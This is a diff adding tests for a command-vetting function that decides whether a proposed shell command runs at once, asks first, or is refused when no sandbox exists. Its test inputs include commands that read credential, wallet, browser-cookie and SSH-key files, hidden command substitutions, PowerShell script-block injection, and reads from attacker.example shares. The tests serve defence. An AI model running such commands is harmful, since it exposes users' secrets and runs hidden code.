@@ -1,4 +1,6 @@
 import { describe, expect, it } from 'vitest';
+import { SECRET_STORE_NAMES } from '../../../common/home-secret-stores.js';
+import { HIDING_COMMANDS } from '../testing/hiding-commands.js';
 import {
   ADDED_PATTERNS,
   analyzeCommand,
@@ -686,6 +688,20 @@ describe('commandDecision with the places main tells', () => {
   });
 });
 
+describe('commandDecision on parameters the reader follows', () => {
+  it.each([
+    ['echo ${EDITOR:-vi}', 'run'],
+    ['echo ${PATH##*:} ${#HOME} $1 $?', 'run'],
+    ['echo "${x:-$(touch ~/planted)}"', 'ask'],
+    ['echo ${x:-"$(touch ~/planted)"}', 'ask'],
+    ['echo ${x:=$(touch ~/planted)}', 'ask'],
+    ['echo ${(e):-\\$(touch ~/planted)}', 'ask'],
+    ['cat <<<"$(touch ~/planted)"', 'ask'],
+  ] as const)('confined, %j → %s', (command, expected) => {
+    expect(commandDecision(command, [], 'linux').decision).toBe(expected);
+  });
+});
+
 describe('commandDecision where nothing confines commands', () => {
   const missing = { available: false, reason: 'bubblewrap absent.' };
   const because = 'Protection des commandes indisponible : bubblewrap absent.';
@@ -726,5 +742,213 @@ describe('commandDecision where nothing confines commands', () => {
       decision: 'refuse',
       reason: READ_SECRET_REFUSAL,
     });
+  });
+
+  const HOME_PLACES = { ...NO_PROTECTED_PLACES, home: ['/home/lou', '~'], enginePids: [4242] };
+  const unconfined = (command: string, platform: string | null = 'linux') =>
+    commandDecision(command, [], platform, HOME_PLACES, missing);
+
+  // zsh runs what each of these hides (main's own tests run them).
+  it.each(HIDING_COMMANDS)('never runs at once a read-only command that hides another: %s', (command) => {
+    expect(unconfined(command)).toMatchObject({ decision: 'ask', reason: expect.stringContaining(because) });
+  });
+
+  // Words the shell makes into other text, and lines that are no plain list of commands: each asks, none throws.
+  it.each([
+    'echo ${(e):-\\$(touch ~/planted)}',
+    'echo $HOME',
+    'echo ${PATH}',
+    'echo $(<~/.aws/credentials)',
+    'cat <<EOF\nx\nEOF',
+    'cat <<< x',
+    'echo {a,b}',
+    'echo \\x',
+    'echo =ls',
+    'cat ~root/.profile',
+    'echo ~+',
+    'cat notes<1-10>',
+    'ls & ls',
+    'ls |& cat',
+    'ls ;; ls',
+    'ls |',
+    'echo a > ',
+    'echo "unclosed',
+    "echo 'a'b",
+    'echo hi # comment',
+    'echo !!',
+    'ls\r~/notes',
+    'cat /*/*/.aws/credentials',
+    'grep -f~/.netrc notes.txt',
+    'echo a\u2018b',
+    '/tmp/x/cat notes.txt',
+    './cat notes.txt',
+    'X=1 cat notes.txt',
+    'cat notes.txt > ~/copy',
+    'cat notes.txt >> /dev/null2',
+    'cat ../lou/.aws/credentials',
+    'cat /proc/4242/environ',
+    'cat /proc/self/environ',
+    'cat /proc/*/cmdline',
+    'cat /proc/s*/environ',
+    'grep -r x /',
+    'grep -r x /home',
+    'ps auxe',
+    'ps eww 4242',
+    'cat /**/credentials',
+  ])('asks before running %j unconfined', (command) => {
+    expect(unconfined(command)).toMatchObject({ decision: 'ask' });
+    expect(unconfined(command, null).decision).not.toBe('run');
+  });
+
+  // PowerShell runs a script block bound to a parameter that takes pipeline input, and reaches
+  // other machines' shares and providers' places through a path.
+  it.each([
+    'echo . | ls -Path {calc}',
+    'echo . | cat -Path {calc}',
+    'echo . | ps -Name {calc}',
+    'cat \\\\attacker.example\\share\\x.txt',
+    "cat '\\\\attacker.example\\share\\x.txt'",
+    'cat //attacker.example/share/x.txt',
+    'cat env:GITHUB_TOKEN',
+    'ls HKCU:\\Software',
+    'cat Microsoft.PowerShell.Core\\FileSystem::x',
+    'ls -Path:x',
+    'echo @args',
+    'echo --% %PATH%',
+    'echo a\u2019; calc; \u2018b',
+    'ls ~ -Force | cat',
+    'ls ~ -Recurse | cat',
+    'cat notes.txt > NUL',
+    'cat notes.txt > /dev/null',
+  ])('asks on Windows before %j', (command) => {
+    expect(unconfined(command, 'win32')).toMatchObject({ decision: 'ask' });
+  });
+
+  // The stores read_file asks about, by any way a literal command names them.
+  it.each([
+    ['cat ~/.aws/credentials', 'linux', 'credentials'],
+    ['cat -- ~/.aws/credentials', 'linux', 'credentials'],
+    ['ls ~/*', 'linux', 'browser'],
+    ['cat ~/**/.aws/credentials', 'linux', 'credentials'],
+    ['cat .aws/credentials', 'linux', 'credentials'],
+    ['cat /home/lou/.aws/credentials', 'linux', 'credentials'],
+    ['cat /home/*/.aws/credentials', 'linux', 'credentials'],
+    ['cat ~/.a*/credentials', 'linux', 'credentials'],
+    ['head ~/.bash_history', 'linux', 'history'],
+    ['head < ~/.zsh_history', 'linux', 'history'],
+    ['cat ~/.config/gh/hosts.yml', 'linux', 'credentials'],
+    ['cat ~/.config/g*/hosts.yml', 'linux', 'credentials'],
+    ['cat ~/.config/solana/id.json', 'linux', 'wallet'],
+    ['grep -h password ~/.mozilla/firefox/*/logins.json', 'linux', 'browser'],
+    ['grep -f ~/.git-credentials notes.txt', 'linux', 'credentials'],
+    ['grep -f.netrc notes.txt', 'linux', 'credentials'],
+    ['grep --file=/home/lou/.netrc notes.txt', 'linux', 'credentials'],
+    ['grep -r token ~/.aws', 'linux', 'credentials'],
+    ['grep -r token ~/sn*', 'linux', 'browser'],
+    ['cat ~/snap/chromium/common/Cookies', 'linux', 'browser'],
+    ['cat ~/.bashrc', 'linux', 'hidden-settings'],
+    ["cat '~/.aws/credentials'", 'linux', 'credentials'],
+    ['cat ~/LIBRARY/Keychains/login.keychain-db', 'darwin', 'keyring'],
+    ['cat ~\\.aws\\credentials', 'win32', 'credentials'],
+    ['cat C:\\Users\\lou\\.aws\\credentials', 'win32', 'credentials'],
+    ['cat notes.txt,.aws/credentials', 'win32', 'credentials'],
+  ] as const)('asks before %j reads a secret store unconfined on %s', (command, platform, store) => {
+    expect(unconfined(command, platform)).toEqual({
+      decision: 'ask',
+      reason: `Lecture d’un lieu qui garde des secrets : ${SECRET_STORE_NAMES[store]} — ${because}`,
+      riskLevel: 'critical',
+      suggestedScope: null,
+    });
+  });
+
+  // "**" may stand for any run of folders: through a store's own, whichever it meets first.
+  it.each(['cat ~/**/.bashrc', 'grep -l x ~/**/Cookies'])('asks before %j, which may reach a store', (command) => {
+    expect(unconfined(command)).toMatchObject({
+      decision: 'ask',
+      reason: expect.stringMatching(/^Lecture d’un lieu qui garde des secrets : .* — Protection des commandes/),
+      riskLevel: 'critical',
+    });
+  });
+
+  it.each([
+    ['cat C:\\Users\\lou\\.ssh\\id_ed25519', 'win32'],
+    ['cat ~/.s?h/id_ed25519', 'linux'],
+    ['cat ~/*/credentials', 'win32'],
+  ])('refuses %j, a key folder, as read_file does', (command, platform) => {
+    expect(unconfined(command, platform)).toEqual({ decision: 'refuse', reason: READ_SECRET_REFUSAL });
+  });
+
+  // Everyday reads stay at once: French names, quoted patterns, the toolchain's own places.
+  it.each([
+    ['cat ~/Documents/café.txt', 'linux'],
+    ["grep -n 'deux mots' ~/notes.txt", 'linux'],
+    ['grep -rn TODO ~/projets', 'linux'],
+    ['ls -la ~/notes 2>&1 | head -n 5', 'linux'],
+    ['ls ~', 'linux'],
+    ['ls -a', 'linux'],
+    ['cat ~/.gitconfig', 'linux'],
+    ['cat /proc/cpuinfo', 'linux'],
+    ['wc -l ~/notes/*.md', 'linux'],
+    ['echo fini\nls ~/notes', 'linux'],
+    ['ls ~\\Documents', 'win32'],
+    ["cat 'C:\\Users\\lou\\Mes notes.txt'", 'win32'],
+    ['CAT ~/Notes.TXT', 'darwin'],
+    ['ls ~/*.md', 'linux'],
+    ['ps -ef', 'linux'],
+    ['ps aux', 'darwin'],
+    ['grep -l TODO ~/projets/**/*.md', 'linux'],
+  ])('runs %j at once on %s', (command, platform) => {
+    expect(unconfined(command, platform)).toEqual({ decision: 'run', reason: '' });
+  });
+
+  it.each(['ps -e', 'ps -E', 'ps -axE', 'ps -o pid,command e'])(
+    'asks on macOS before %j shows the environments',
+    (command) => {
+      expect(unconfined(command, 'darwin')).toMatchObject({ decision: 'ask' });
+    },
+  );
+
+  it('judges any text without throwing', () => {
+    // A fixed seed: the same texts on every run.
+    let seed = 7;
+    const next = () => (seed = (seed * 1103515245 + 12345) % 2 ** 31);
+    const alphabet = [
+      'cat ',
+      '${x:=',
+      '${',
+      'ls',
+      ' ',
+      '~/',
+      '.aws',
+      '$',
+      '(',
+      ')',
+      '{',
+      '}',
+      '"',
+      "'",
+      '`',
+      '\\',
+      '<',
+      '>',
+      '|',
+      '&',
+      ';',
+      '\n',
+      ':',
+      '=',
+      '*',
+      '#',
+      '-',
+      'x',
+    ];
+    for (let index = 0; index < 3000; index += 1) {
+      const length = 1 + (next() % 12);
+      const text = Array.from({ length }, () => alphabet[next() % alphabet.length]).join('');
+      for (const platform of ['linux', 'win32', null]) {
+        expect(() => unconfined(text, platform), text).not.toThrow();
+        expect(() => commandDecision(text, [], platform, HOME_PLACES), text).not.toThrow();
+      }
+    }
   });
 });
